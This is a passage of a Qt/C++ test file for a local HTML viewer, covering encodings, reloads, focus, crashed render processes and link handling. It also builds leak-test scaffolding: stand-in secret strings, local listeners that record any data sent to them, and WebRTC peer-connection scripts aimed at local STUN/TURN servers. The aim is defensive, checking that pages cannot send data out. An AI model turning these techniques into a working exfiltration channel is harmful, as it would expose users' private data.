#include "platform/HtmlViewer.h"
#include "platform/Shell.h"

#include <QApplication>
#include <QBuffer>
#include <QDataStream>
#include <QDir>
#include <QFile>
#include <QImage>
#include <QJsonArray>
#include <QJsonDocument>
#include <QLabel>
#include <QScopeGuard>
#include <QLineEdit>
#include <QMap>
#include <QProcess>
#include <QProcessEnvironment>
#include <QSignalSpy>
#include <QStringEncoder>
#include <QTemporaryDir>
#include <QTemporaryFile>
#include <QTest>
#include <QTcpServer>
#include <QTcpSocket>
#include <QUdpSocket>
#include <QVBoxLayout>
#include <QWebEnginePage>
#include <QWebEngineProfile>
#include <QWebEngineScriptCollection>
#include <QWebEngineUrlRequestInfo>
#include <QWebEngineUrlRequestInterceptor>
#include <QWebEngineView>

#include <functional>
#include <memory>
#include <optional>
#include <string_view>
#include <utility>
#include <vector>

#include <signal.h>
#include <sys/mount.h>

namespace {

constexpr int kTimeout = 30000;

// Set in a test program started again by the test to run one test function with freed memory
// given out again at once.
constexpr char kReusingFreedMemory[] = "QUILLET_TEST_REUSES_FREED_MEMORY";

bool writeFile(const QString &path, const QByteArray &bytes)
{
    QFile file(path);
    return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
}

// "Привет, мир" in KOI8-R.
const QByteArray kKoi8Greeting = QByteArray::fromHex("f0d2c9d7c5d4") + ", " + QByteArray::fromHex("cdc9d2");
const QString kGreeting = QStringLiteral("Привет, мир");

// A script that makes a peer connection with `constructor`, its address servers at the
// listeners "{udp}" (STUN) and "{tcp}" (TURN), and runs `done` once its addresses are gathered.
QString peerConnection(const QString &constructor, const QString &done)
{
    return QStringLiteral("var peers = new %1({iceServers: [{urls: 'stun:127.0.0.1:{udp}'}, "
                          "{urls: 'turn:127.0.0.1:{tcp}?transport=tcp', username: 'u', credential: 'c'}]}); "
                          "peers.createDataChannel('data'); peers.onicegatheringstatechange = () => "
                          "{ if (peers.iceGatheringState == 'complete') %2; }; "
                          "peers.createOffer().then(offer => peers.setLocalDescription(offer));")
        .arg(constructor, done);
}

// The stand-ins of the user's secrets: a file's text, a style sheet's rule, a picture's pixel,
// the unsaved text of a document, the message of a script's error.
const QString kEnvSecret = QStringLiteral("envsecret88");
const QString kSheetSecret = QStringLiteral("cssecret55");
const QString kUnsavedSecret = QStringLiteral("unsaved77secret");
const QString kScriptSecret = QStringLiteral("jssecret66");
const QStringList kSecrets = {kEnvSecret, kSheetSecret, kUnsavedSecret, kScriptSecret, QStringLiteral("17,34,51")};

// A sound of `samples` silent samples, as a WAV file: 8-bit mono PCM at 8 kHz.
QByteArray silentSound(int samples)
{
    QByteArray bytes;
    QDataStream stream(&bytes, QIODevice::WriteOnly);
    stream.setByteOrder(QDataStream::LittleEndian);
    stream.writeRawData("RIFF", 4);
    stream << quint32(36 + samples);
    stream.writeRawData("WAVEfmt ", 8);
    stream << quint32(16) << quint16(1) << quint16(1) << quint32(8000) << quint32(8000) << quint16(1) << quint16(8);
    stream.writeRawData("data", 4);
    stream << quint32(samples);
    return bytes + QByteArray(samples, '\x80');
}

// Sees, as any interceptor of the engine's requests does, the file addresses with a query that
// pages are sent to.
class FileAddressesSeen : public QWebEngineUrlRequestInterceptor
{
public:
    void interceptRequest(QWebEngineUrlRequestInfo &request) override
    {
        if (request.requestUrl().isLocalFile() && request.requestUrl().hasQuery())
            seen.append(request.requestUrl());
    }

    QList<QUrl> seen;
};

// Hosts of the network, on this machine: on each address a TCP and a UDP listener on one port,
// which keep whatever arrives. The UDP one answers a TURN allocation with "401 Unauthorized",
// so that a client asks again with its user name.
class Listeners
{
public:
    bool listen()
    {
        for (const char *address : {"127.0.0.1", "127.0.0.2"}) {
            auto tcp = std::make_unique<QTcpServer>();
            auto udp = std::make_unique<QUdpSocket>();
            if (!tcp->listen(QHostAddress(QString::fromLatin1(address)))
                || !udp->bind(QHostAddress(QString::fromLatin1(address)), tcp->serverPort())) {
                if (m_sinks.isEmpty())
                    return false;
                continue; // no second address to be had
            }
            QObject::connect(tcp.get(), &QTcpServer::newConnection, tcp.get(), [this, server = tcp.get()] {
                while (QTcpSocket *client = server->nextPendingConnection()) {
                    m_received += "[connection]";
                    QObject::connect(client, &QTcpSocket::readyRead, client, [this, client] { m_received += client->readAll(); });
                }
            });
            QObject::connect(udp.get(), &QUdpSocket::readyRead, udp.get(), [this, socket = udp.get()] { answer(*socket); });
            m_sinks.append(QStringLiteral("'%1:%2'").arg(QString::fromLatin1(address)).arg(tcp->serverPort()));
            m_tcp.push_back(std::move(tcp));
            m_udp.push_back(std::move(udp));
        }
        return true;
    }

    // The listeners' addresses, as a list of the page's script.
    QString sinks() const { return m_sinks.join(u','); }
    const QByteArray &received() const { return m_received; }

private:
    void answer(QUdpSocket &socket)
    {
        while (socket.hasPendingDatagrams()) {
            QHostAddress sender;
            quint16 port = 0;
            QByteArray datagram(int(socket.pendingDatagramSize()), '\0');
            socket.readDatagram(datagram.data(), datagram.size(), &sender, &port);
            m_received += "[datagram]" + datagram;
            // A STUN message of 20 bytes of header; 0x0003 is an Allocate request.
            if (datagram.size() >= 20 && datagram.at(0) == 0 && datagram.at(1) == 3)
                socket.writeDatagram(unauthorized(datagram.mid(8, 12)), sender, port);
        }
    }

    static QByteArray attribute(quint16 type, const QByteArray &value)
    {
        QByteArray bytes;
        QDataStream stream(&bytes, QIODevice::WriteOnly);
        stream << type << quint16(value.size());
        bytes += value + QByteArray((4 - value.size() % 4) % 4, '\0');
        return bytes;
    }

    static QByteArray unauthorized(const QByteArray &transaction)
    {
        const QByteArray attributes = attribute(0x0009, QByteArray("\0\0\x04\x01", 4) + "Unauthorized")
                                      + attribute(0x0014, "quillet") + attribute(0x0015, "n0nce");
        QByteArray bytes;
        QDataStream stream(&bytes, QIODevice::WriteOnly);
        stream << quint16(0x0113) << quint16(attributes.size()) << quint32(0x2112A442);
        return bytes + transaction + attributes;
    }

    std::vector<std::unique_ptr<QTcpServer>> m_tcp;
    std::vector<std::unique_ptr<QUdpSocket>> m_udp;
    QStringList m_sinks;
    QByteArray m_received;
};

} // namespace

class TestHtmlViewer : public QObject
{
    Q_OBJECT

private:
    QWebEngineView *view() { return m_viewer->findChild<QWebEngineView *>(); }

    // Runs `action` and waits until the viewer has shown the page it loads: the first page it
    // reports after a load has started since the action, when no load is under way any more. The
    // end of a load asked for before, such as a refused navigation's, is not taken for it.
    bool loaded(const std::function<void()> &action)
    {
        bool started = false;
        std::optional<bool> shown;
        const QMetaObject::Connection onStart = connect(view(), &QWebEngineView::loadStarted, this, [&] { started = true; });
        const QMetaObject::Connection onFinish = connect(m_viewer.get(), &HtmlViewer::loadFinished, this, [&](bool ok) {
            if (started && !view()->page()->isLoading())
                shown = ok;
        });
        action();
        const bool ended = QTest::qWaitFor([&] { return shown.has_value(); }, kTimeout);
        disconnect(onStart);
        disconnect(onFinish);
        return ended && *shown;
    }

    QVariant evaluate(const QString &script)
    {
        QVariant result;
        bool done = false;
        view()->page()->runJavaScript(script, [&](const QVariant &value) {
            result = value;
            done = true;
        });
        if (!QTest::qWaitFor([&] { return done; }, kTimeout))
            qWarning("the page did not answer the script: %s", qPrintable(script));
        return result;
    }

    QString bodyText() { return evaluate(QStringLiteral("document.body ? document.body.innerText : ''")).toString(); }

    void showFreshViewer()
    {
        m_viewer = std::make_unique<HtmlViewer>();
        m_viewer->resize(400, 300);
        m_viewer->show();
        QVERIFY(QTest::qWaitForWindowExposed(m_viewer.get()));
    }

    // A page with a plain link to the network at its top, and below it a link with a target; the
    // page runs `script` as it loads.
    QString pageWithWebLinks(const QString &script = {})
    {
        const QString page = m_dir.filePath("links.html");
        const bool written = writeFile(
            page, "<a href=\"https://example.invalid/plain\" style=\"position: absolute; left: 0; top: 0; width: 200px; "
                  "height: 80px; display: block\">plain</a><a target=\"_blank\" href=\"https://example.invalid/last\" "
                  "style=\"position: absolute; left: 0; top: 100px; width: 200px; height: 50px; display: block\">last</a>"
                  "<script>" + script.toUtf8() + "</script>");
        return written ? page : QString();
    }

    // The program's scripts run in the top document of pageWithWebLinks(), shown: it has no peer
    // connections, and its plain link, clicked, opens in the outer browser. The window of the
    // link clicked after it shows that the plain link's request came before.
    void verifyTheProgramsScriptsRun()
    {
        QCOMPARE(evaluate(QStringLiteral("typeof RTCPeerConnection")).toString(), QStringLiteral("undefined"));
        QList<QUrl> opened;
        Shell::installTestHook([&](const Shell::Request &request) {
            opened.append(request.url);
            return true;
        });
        const auto removeHook = qScopeGuard([] { Shell::removeTestHook(); });
        const QUrl last(QStringLiteral("https://example.invalid/last"));
        QTest::mouseClick(view()->focusProxy(), Qt::LeftButton, {}, QPoint(20, 20));
        QTest::mouseClick(view()->focusProxy(), Qt::LeftButton, {}, QPoint(20, 120));
        QTRY_VERIFY_WITH_TIMEOUT(opened.contains(last), kTimeout);
        QCOMPARE(opened, (QList<QUrl>{QUrl(QStringLiteral("https://example.invalid/plain")), last}));
    }

    // Runs the current test function again in a test program of its own whose memory allocator
    // gives freed memory out again at once, as the program's does: the address checker of the
    // test build holds freed memory back for a while, which hides what comes of its reuse.
    void runAgainReusingFreedMemoryAtOnce()
    {
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        QStringList options = environment.value(QStringLiteral("ASAN_OPTIONS")).split(u':', Qt::SkipEmptyParts);
        options.append(QStringLiteral("quarantine_size_mb=0"));
        environment.insert(QStringLiteral("ASAN_OPTIONS"), options.join(u':'));
        environment.insert(QString::fromLatin1(kReusingFreedMemory), QStringLiteral("1"));
        QProcess test;
        test.setProcessEnvironment(environment);
        test.setProcessChannelMode(QProcess::ForwardedChannels);
        test.start(QCoreApplication::applicationFilePath(),
                   {QStringLiteral("-silent"), QString::fromLatin1(QTest::currentTestFunction())});
        QVERIFY(test.waitForFinished(20 * kTimeout));
        QCOMPARE(test.exitStatus(), QProcess::NormalExit);
        QCOMPARE(test.exitCode(), 0);
    }

    QTemporaryDir m_dir;
    std::unique_ptr<HtmlViewer> m_viewer;

private slots:
    void init()
    {
        QVERIFY(m_dir.isValid());
        showFreshViewer();
    }

    void cleanup() { m_viewer.reset(); }

    // The encoding given to the viewer decides, whatever the page declares;
    // relative references resolve against the base address.
    void koi8FileWithBaseAddress()
    {
        const QString baseFolder = m_dir.filePath("site/");
        QVERIFY(QDir().mkpath(baseFolder));
        QVERIFY(writeFile(baseFolder + "look.css", "body { color: rgb(1, 2, 3); }"));
        const QString page = m_dir.filePath("~1~index.html.html");
        QVERIFY(writeFile(page, "<html><head><meta charset=\"windows-1251\">"
                                "<link rel=\"stylesheet\" href=\"look.css\"></head><body>"
                                    + kKoi8Greeting + "</body></html>"));

        m_viewer->setEncoding(QStringLiteral("koi8-r"));
        QVERIFY(loaded([&] { m_viewer->loadFile(page, baseFolder + "index.html"); }));
        QCOMPARE(bodyText(), kGreeting);
        QCOMPARE(evaluate(QStringLiteral("getComputedStyle(document.body).color")).toString(),
                 QStringLiteral("rgb(1, 2, 3)"));
    }

    // When the page's declaration wins, the viewer's encoding serves only a
    // page that declares none where the engine looks for it. Mac Cyrillic is a
    // charset the engine does not fall back on by itself.
    void pageDeclarationWins_data()
    {
        QTest::addColumn<QByteArray>("page");
        const QByteArray utf8 = "<p>" + kGreeting.toUtf8() + "</p>";
        const QByteArray mac = "<p>" + QStringEncoder("x-mac-cyrillic").encode(kGreeting) + "</p>";
        const QByteArray kilobyte(1024, 'x');
        QTest::newRow("meta charset") << QByteArray("<html><head><meta charset=\"utf-8\"></head><body>" + utf8);
        QTest::newRow("http-equiv")
            << QByteArray("<meta http-equiv=\"content-type\" content=\"text/html; charset=UTF-8\">" + utf8);
        QTest::newRow("byte-order mark") << QByteArray("\xEF\xBB\xBF" + utf8);
        QTest::newRow("meta charset after 1 KB of head")
            << QByteArray("<html><head><title>t</title><style>/* " + kilobyte + " */</style>"
                          "<meta charset=\"utf-8\"></head><body>" + utf8);
        QTest::newRow("no declaration") << mac;
        QTest::newRow("meta charset after 1 KB of body")
            << QByteArray(mac + "<p>" + kilobyte + "</p><meta charset=\"utf-8\">");
        QTest::newRow("meta charset in a comment") << QByteArray("<!-- <meta charset=\"utf-8\"> -->" + mac);
        QTest::newRow("meta charset in a script")
            << QByteArray("<script>var meta = '<meta charset=\"utf-8\">';</script>" + mac);
        QTest::newRow("unknown charset") << QByteArray("<meta charset=\"no-such-charset\">" + mac);
    }
    void pageDeclarationWins()
    {
        QFETCH(QByteArray, page);
        const QString path = m_dir.filePath("page.html");
        QVERIFY(writeFile(path, page));
        m_viewer->setEncoding(QStringLiteral("x-mac-cyrillic"), HtmlViewer::CharsetRule::PageDeclarationWins);
        QVERIFY(loaded([&] { m_viewer->loadFile(path); }));
        QCOMPARE(evaluate(QStringLiteral("document.querySelector('p').innerText")).toString(), kGreeting);
    }

    // A page too long to hand over as content is loaded by its address; the
    // encoding still applies when the page declares none.
    void longFileInKoi8()
    {
        const QString page = m_dir.filePath("long.html");
        const QByteArray padding(3 * 1024 * 1024, 'x');
        QVERIFY(writeFile(page, "<html><body>" + kKoi8Greeting + "<!-- " + padding + " --></body></html>"));
        m_viewer->setEncoding(QStringLiteral("koi8-r"));
        QVERIFY(loaded([&] { m_viewer->loadFile(page); }));
        QCOMPARE(bodyText(), kGreeting);
    }

    void reloadReadsTheFileAgainAndEmptyPageShowsNothing()
    {
        const QString page = m_dir.filePath("page.html");
        QVERIFY(writeFile(page, "<p>first</p>"));
        QVERIFY(loaded([&] { m_viewer->loadFile(page); }));
        QCOMPARE(bodyText(), QStringLiteral("first"));

        QVERIFY(writeFile(page, "<p>second</p>"));
        QVERIFY(loaded([&] { m_viewer->reload(); }));
        QCOMPARE(bodyText(), QStringLiteral("second"));

        QVERIFY(loaded([&] { m_viewer->showEmptyPage(); }));
        QCOMPARE(bodyText(), QString());

        QVERIFY(loaded([&] { m_viewer->loadFile(m_dir.filePath("missing.html")); }));
        QCOMPARE(bodyText(), QString());
    }

    // When the process that draws the pages ends, the viewer says it cannot
    // draw the page; the message takes the page's focus and reports its keys.
    // The next page is drawn again, and takes the focus back.
    void endedDrawingProcessIsShown()
    {
        const QString page = m_dir.filePath("page.html");
        QVERIFY(writeFile(page, "<p>first</p>"));
        QVERIFY(loaded([&] { m_viewer->loadFile(page); }));
        auto *failure = m_viewer->findChild<QLabel *>(QStringLiteral("failure"));
        QVERIFY(failure);
        QVERIFY(!failure->isVisible());
        m_viewer->activateWindow();
        QVERIFY(QTest::qWaitForWindowActive(m_viewer.get()));
        m_viewer->setFocus();
        QTRY_VERIFY_WITH_TIMEOUT(view()->focusProxy()->hasFocus(), kTimeout);

        const qint64 pid = view()->page()->renderProcessPid();
        QVERIFY(pid > 0);
        QVERIFY(::kill(pid_t(pid), SIGKILL) == 0);
        QTRY_VERIFY_WITH_TIMEOUT(failure->isVisible(), kTimeout);
        QVERIFY(!view()->isVisible());
        QVERIFY(!failure->text().isEmpty());
        QCOMPARE(QApplication::focusWidget(), failure);
        QSignalSpy keys(m_viewer.get(), &HtmlViewer::keyPressed);
        QTest::keyClick(failure, Qt::Key_F5);
        QCOMPARE(keys.size(), 1);
        QCOMPARE(keys.first(), (QVariantList{116, 0}));

        QVERIFY(writeFile(page, "<p>second</p>"));
        QVERIFY(loaded([&] { m_viewer->reload(); }));
        QVERIFY(!failure->isVisible());
        QVERIFY(view()->isVisible());
        QCOMPARE(bodyText(), QStringLiteral("second"));
        QTRY_VERIFY_WITH_TIMEOUT(view()->focusProxy()->hasFocus(), kTimeout);
    }

    // Tab past the page's last focusable element gives the focus away and
    // says so; Tab inside the page and hiding the viewer do not.
    void tabPastTheLastElementReturnsTheFocus()
    {
        QWidget window;
        auto *layout = new QVBoxLayout(&window);
        m_viewer->setParent(&window);
        const auto release = qScopeGuard([&] { m_viewer->setParent(nullptr); });
        layout->addWidget(m_viewer.get());
        auto *next = new QLineEdit(&window);
        layout->addWidget(next);
        window.resize(400, 300);
        window.show();
        QVERIFY(QTest::qWaitForWindowExposed(&window));
        const QString links = m_dir.filePath("links.html");
        QVERIFY(writeFile(links, "<a href=\"a.html\">a</a> <a href=\"b.html\">b</a>"));
        QVERIFY(loaded([&] { m_viewer->loadFile(links); }));
        m_viewer->setFocus();
        QWidget *page = view()->focusProxy();
        QTRY_VERIFY_WITH_TIMEOUT(page->hasFocus(), kTimeout);

        QSignalSpy returned(m_viewer.get(), &HtmlViewer::returnFocus);
        QTest::keyClick(page, Qt::Key_Tab);
        QTRY_COMPARE_WITH_TIMEOUT(evaluate(QStringLiteral("document.activeElement.innerText")).toString(),
                                  QStringLiteral("a"), kTimeout);
        QTest::keyClick(page, Qt::Key_Tab);
        QTRY_COMPARE_WITH_TIMEOUT(evaluate(QStringLiteral("document.activeElement.innerText")).toString(),
                                  QStringLiteral("b"), kTimeout);
        QVERIFY(returned.isEmpty());
        QTest::keyClick(page, Qt::Key_Tab);
        QTRY_VERIFY_WITH_TIMEOUT(next->hasFocus(), kTimeout);
        QCOMPARE(returned.size(), 1);

        m_viewer->setFocus();
        QTRY_VERIFY_WITH_TIMEOUT(page->hasFocus(), kTimeout);
        m_viewer->hide();
        QVERIFY(!page->hasFocus());
        QCOMPARE(returned.size(), 1);
    }

    // A link that asks for a new window opens its file in the outer browser,
    // by the file's own address.
    void newWindowLinkOpensTheFile()
    {
        const QString baseFolder = m_dir.filePath("site/");
        QVERIFY(QDir().mkpath(baseFolder));
        const QString page = m_dir.filePath("copy.html");
        QVERIFY(writeFile(page, "<a href=\"other.html\" target=\"_blank\" style=\"position: absolute; left: 0; "
                                "top: 0; width: 200px; height: 100px; display: block\">other</a>"));
        QVERIFY(loaded([&] { m_viewer->loadFile(page, baseFolder + "index.html"); }));
        QList<QUrl> opened;
        Shell::installTestHook([&](const Shell::Request &request) {
            opened.append(request.url);
            return true;
        });
        const auto removeHook = qScopeGuard([] { Shell::removeTestHook(); });
        QWidget *area = view()->focusProxy();
        QTest::mouseClick(area, Qt::LeftButton, {}, QPoint(20, 20));
        QTRY_COMPARE_WITH_TIMEOUT(opened, QList<QUrl>{QUrl::fromLocalFile(baseFolder + "other.html")}, kTimeout);
    }

    // What a page refers to loads from every folder: a style sheet in another folder, a
    // picture by absolute path, a script beside it, a font named in a style,
    // frames by relative and by file address, a style sheet by file address.
    void pageReferencesLoadFromEveryFolder()
    {
        const QString site = m_dir.filePath("site/");
        for (const char *folder : {"site/lib", "css", "frames", "pictures", "fonts"})
            QVERIFY(QDir().mkpath(m_dir.filePath(folder)));
        QVERIFY(writeFile(m_dir.filePath("css/site.css"), "h1 { color: rgb(1, 2, 3); }"));
        QVERIFY(writeFile(m_dir.filePath("css/file.css"), "p { color: rgb(4, 5, 6); }"));
        QVERIFY(writeFile(site + "lib/set.js", "var fromScript = 'script';"));
        QVERIFY(writeFile(m_dir.filePath("frames/frame.html"),
                          "<p>frame</p><script>parent.postMessage(document.body.innerText, '*');</script>"));
        QFile::remove(m_dir.filePath("fonts/face.ttf"));
        QVERIFY(QFile::copy(QStringLiteral("/usr/share/fonts/truetype/dejavu/DejaVuSans.ttf"),
                            m_dir.filePath("fonts/face.ttf")));
        QImage picture(3, 2, QImage::Format_RGB32);
        picture.fill(Qt::red);
        QVERIFY(picture.save(m_dir.filePath("pictures/dot.png")));
        const QString page = m_dir.filePath("copy.html");
        QVERIFY(writeFile(page, "<script>var framed = []; addEventListener('message', e => framed.push(e.data));</script>"
                                "<style>@font-face { font-family: face; src: url(../fonts/face.ttf); } "
                                "div { font-family: face; }</style>"
                                "<link rel=\"stylesheet\" href=\"../css/site.css\">"
                                "<link rel=\"stylesheet\" href=\""
                                    + QUrl::fromLocalFile(m_dir.filePath("css/file.css")).toEncoded()
                                    + "\"><script src=\"lib/set.js\"></script><h1>page</h1><p>text</p><div>font</div>"
                                      "<img src=\""
                                    + m_dir.filePath("pictures/dot.png").toUtf8()
                                    + "\"><iframe src=\"../frames/frame.html\"></iframe><iframe src=\""
                                    + QUrl::fromLocalFile(m_dir.filePath("frames/frame.html")).toEncoded()
                                    + "\"></iframe>"));
        QVERIFY(loaded([&] { m_viewer->loadFile(page, site + "index.html"); }));
        QCOMPARE(evaluate(QStringLiteral("getComputedStyle(document.querySelector('h1')).color")).toString(),
                 QStringLiteral("rgb(1, 2, 3)"));
        QCOMPARE(evaluate(QStringLiteral("getComputedStyle(document.querySelector('p')).color")).toString(),
                 QStringLiteral("rgb(4, 5, 6)"));
        QCOMPARE(evaluate(QStringLiteral("fromScript")).toString(), QStringLiteral("script"));
        QCOMPARE(evaluate(QStringLiteral("document.images[0].naturalWidth")).toInt(), 3);
        QTRY_COMPARE_WITH_TIMEOUT(evaluate(QStringLiteral("document.fonts.check('12px face') && "
                                                          "[...document.fonts].every(f => f.status == 'loaded')"))
                                      .toBool(),
                                  true, kTimeout);
        QTRY_COMPARE_WITH_TIMEOUT(evaluate(QStringLiteral("framed.join()")).toString(), QStringLiteral("frame,frame"),
                                  kTimeout);
    }

    // A page saved whole from the web shows whole from a folder whose name has Cyrillic letters
    // and blanks: fonts of each format (the .otf and .woff ones are TrueType under those names:
    // the type of the name decides how they are served), a picture without extension, a style
    // sheet with its own url() font and picture, a frame, a dedicated worker, modules. A picture
    // and a style sheet asked with crossorigin are refused, as a desktop browser refuses them
    // to a page opened from a file.
    void savedPageShowsWhole_data()
    {
        QTest::addColumn<QString>("check");
        QTest::addColumn<QString>("expected");
        const QString font = QStringLiteral("[...document.fonts].filter(f => f.family == '%1').map(f => f.status).join()");
        QTest::newRow(".ttf font") << font.arg("fttf") << "loaded";
        QTest::newRow(".woff font") << font.arg("fwoff") << "loaded";
        QTest::newRow(".otf font") << font.arg("fotf") << "loaded";
        QTest::newRow("style sheet") << "getComputedStyle(document.querySelector('h1')).color" << "rgb(1, 2, 3)";
        QTest::newRow("style sheet's own font") << font.arg("sheetface") << "loaded";
        QTest::newRow("style sheet's own picture")
            << "String(performance.getEntriesByType('resource').some(e => e.name.endsWith('/dot.png')))" << "true";
        QTest::newRow("picture without extension") << "String(document.getElementById('photo').naturalWidth)" << "3";
        QTest::newRow("frame") << "framed.join()" << "frame";
        QTest::newRow("dedicated worker") << "String(window.fromWorker)" << "worker";
        QTest::newRow("module imported by two modules, once")
            << "[window.fromA, window.fromB, window.instances].join()" << "1,1,1";
        QTest::newRow("picture with crossorigin refused")
            << "corspic.complete ? String(corspic.naturalWidth) : 'loading'" << "0";
        QTest::newRow("style sheet with crossorigin refused")
            << "getComputedStyle(document.getElementById('cors')).color" << "rgb(0, 0, 0)";
    }
    void savedPageShowsWhole()
    {
        QFETCH(QString, check);
        QFETCH(QString, expected);
        const QString folder = m_dir.filePath(QStringLiteral("Мои страницы/"));
        const QString filesName = QStringLiteral("Сохранённая страница_files");
        const QString files = folder + filesName + '/';
        QVERIFY(QDir().mkpath(files + "fonts"));
        const QString dejaVu = QStringLiteral("/usr/share/fonts/truetype/dejavu/DejaVuSans.ttf");
        for (const char *name : {"face.ttf", "face.woff", "face.otf", "fonts/sheet.ttf"}) {
            QFile::remove(files + name);
            QVERIFY(QFile::copy(dejaVu, files + name));
        }
        QImage picture(3, 2, QImage::Format_RGB32);
        picture.fill(Qt::red);
        QVERIFY(picture.save(files + "photo", "PNG") && picture.save(files + "dot.png"));
        QVERIFY(writeFile(files + "look.css", "@font-face { font-family: sheetface; src: url(fonts/sheet.ttf); } "
                                              "#sheeted { font-family: sheetface; background-image: url(dot.png); } "
                                              "h1 { color: rgb(1, 2, 3); }"));
        QVERIFY(writeFile(files + "cors.css", "#cors { color: rgb(4, 5, 6); }"));
        QVERIFY(writeFile(files + "frame.html", "<script>parent.postMessage('frame', '*');</script>"));
        QVERIFY(writeFile(files + "worker.js", "postMessage('worker');"));
        QVERIFY(writeFile(files + "shared.js", "window.instances = (window.instances || 0) + 1; export const one = 1;"));
        QVERIFY(writeFile(files + "a.js", "import {one} from './shared.js'; window.fromA = one;"));
        QVERIFY(writeFile(files + "b.js", "import {one} from './shared.js'; window.fromB = one;"));
        const QString at = filesName + '/';
        QString page = QStringLiteral(
            "<meta charset=\"utf-8\"><style>@font-face { font-family: fttf; src: url('{at}face.ttf'); } "
            "@font-face { font-family: fwoff; src: url('{at}face.woff'); } "
            "@font-face { font-family: fotf; src: url('{at}face.otf'); }</style>"
            "<link rel=\"stylesheet\" href=\"{at}look.css\"><link rel=\"stylesheet\" crossorigin href=\"{at}cors.css\">"
            "<h1>page</h1><p id=\"cors\">cors</p><div style=\"font-family: fttf\">a</div>"
            "<div style=\"font-family: fwoff\">b</div><div style=\"font-family: fotf\">c</div><div id=\"sheeted\">d</div>"
            "<img id=\"photo\" src=\"{at}photo\"><img id=\"corspic\" crossorigin src=\"{at}dot.png\">"
            "<iframe src=\"{at}frame.html\"></iframe>"
            "<script type=\"module\" src=\"{at}a.js\"></script><script type=\"module\" src=\"{at}b.js\"></script>"
            "<script>var framed = []; addEventListener('message', e => framed.push(e.data)); "
            "new Worker('{at}worker.js').onmessage = e => window.fromWorker = e.data;</script>");
        page.replace("{at}", at);
        const QString path = folder + QStringLiteral("Сохранённая страница.html");
        QVERIFY(writeFile(path, page.toUtf8()));
        m_viewer->setEncoding(QStringLiteral("utf-8"));
        QVERIFY(loaded([&] { m_viewer->loadFile(path); }));
        QTRY_COMPARE_WITH_TIMEOUT(evaluate(check).toString(), expected, kTimeout);
    }

    // A clicked link to another local page shows it in the view, with what it refers to; a reload
    // then reads that page again, not the file given, also after the drawing process ended.
    void clickedLinkShowsAnotherLocalPage_data()
    {
        QTest::addColumn<bool>("byFileAddress");
        QTest::newRow("relative") << false;
        QTest::newRow("by file address") << true;
    }
    void clickedLinkShowsAnotherLocalPage()
    {
        QFETCH(bool, byFileAddress);
        const QString site = m_dir.filePath("site/");
        QVERIFY(QDir().mkpath(site + "lib"));
        QVERIFY(writeFile(site + "look.css", "p { color: rgb(1, 2, 3); }"));
        QVERIFY(writeFile(site + "lib/set.js", "var fromScript = 'script';"));
        QImage picture(3, 2, QImage::Format_RGB32);
        picture.fill(Qt::red);
        QVERIFY(picture.save(site + "dot.png"));
        QVERIFY(writeFile(site + "other.html", "<link rel=\"stylesheet\" href=\"look.css\">"
                                               "<script src=\"lib/set.js\"></script><p>other</p><img src=\"dot.png\">"));
        const QByteArray target = byFileAddress ? QUrl::fromLocalFile(site + "other.html").toEncoded() : "other.html";
        const QString page = m_dir.filePath("copy.html");
        QVERIFY(writeFile(page, "<a href=\"" + target + "\" style=\"position: absolute; left: 0; top: 0; "
                                                        "width: 200px; height: 100px; display: block\">other</a>"));
        QVERIFY(loaded([&] { m_viewer->loadFile(page, site + "index.html"); }));
        QVERIFY(loaded([&] { QTest::mouseClick(view()->focusProxy(), Qt::LeftButton, {}, QPoint(20, 20)); }));
        QCOMPARE(bodyText(), QStringLiteral("other"));
        QCOMPARE(evaluate(QStringLiteral("getComputedStyle(document.querySelector('p')).color")).toString(),
                 QStringLiteral("rgb(1, 2, 3)"));
        QCOMPARE(evaluate(QStringLiteral("fromScript")).toString(), QStringLiteral("script"));
        QCOMPARE(evaluate(QStringLiteral("document.images[0].naturalWidth")).toInt(), 3);

        QVERIFY(writeFile(site + "other.html", "<p>other again</p>"));
        QVERIFY(loaded([&] { m_viewer->reload(); }));
        QCOMPARE(bodyText(), QStringLiteral("other again"));

        QVERIFY(::kill(pid_t(view()->page()->renderProcessPid()), SIGKILL) == 0);
        QTRY_VERIFY_WITH_TIMEOUT(!view()->isVisible(), kTimeout);
        QVERIFY(writeFile(site + "other.html", "<p>other once more</p>"));
        QVERIFY(loaded([&] { m_viewer->reload(); }));
        QCOMPARE(bodyText(), QStringLiteral("other once more"));
    }

    // The program's scripts run in a local page before its own also after a view's drawing
    // process ended: in a fresh view, and in the view whose process ended, shown again. Each
    // round kills the drawing process of a fresh view and shows its page again; the engine would
    // leave the scripts out of some of the fresh views that come after, when freed memory is
    // reused. The page tries a peer connection as it loads, with an address server on this
    // machine, which hears nothing.
    void localPagesKeepTheProgramsScriptsAfterADrawingProcessEnds()
    {
        if (!qEnvironmentVariableIsSet(kReusingFreedMemory)) {
            runAgainReusingFreedMemoryAtOnce();
            return;
        }
        QUdpSocket addressServer;
        QVERIFY(addressServer.bind(QHostAddress::LocalHost));
        const QString page = pageWithWebLinks(
            QStringLiteral("try { var peers = new RTCPeerConnection({iceServers: [{urls: 'stun:127.0.0.1:%1'}]}); "
                           "peers.createDataChannel('data'); peers.createOffer().then(offer => peers.setLocalDescription(offer)); "
                           "} catch (e) {}")
                .arg(addressServer.localPort()));
        QVERIFY(!page.isEmpty());
        for (int round = 0; round < 16; ++round) {
            if (round > 0)
                showFreshViewer();
            QVERIFY(loaded([&] { m_viewer->loadFile(page); }));
            verifyTheProgramsScriptsRun();
            if (QTest::currentTestFailed())
                return;
            QVERIFY(::kill(pid_t(view()->page()->renderProcessPid()), SIGKILL) == 0);
            QTRY_VERIFY_WITH_TIMEOUT(!view()->isVisible(), kTimeout);
            QVERIFY(loaded([&] { m_viewer->reload(); }));
            verifyTheProgramsScriptsRun();
            if (QTest::currentTestFailed())
                return;
            QVERIFY(!addressServer.hasPendingDatagrams());
        }
    }

    // A local page whose document the engine showed without the program's scripts is shown
    // again with them. Here the view's page has lost them before it shows the page.
    void pageShownWithoutTheProgramsScriptsIsShownAgainWithThem()
    {
        const QString page = pageWithWebLinks();
        QVERIFY(!page.isEmpty());
        view()->page()->scripts().clear();
        QVERIFY(loaded([&] { m_viewer->loadFile(page); }));
        verifyTheProgramsScriptsRun();
    }

    // A local page stays where it is when it is asked to go to an address of the network, and a
    // reload then shows it again: the network is not asked, by the link nor by the reload. A link
    // the user clicks opens in the outer browser; what a script or a form asks opens nothing. The
    // element of a row covers the top of the page, where it is clicked when the row has no
    // script; "{web}" stands for the address of a listener on this machine.
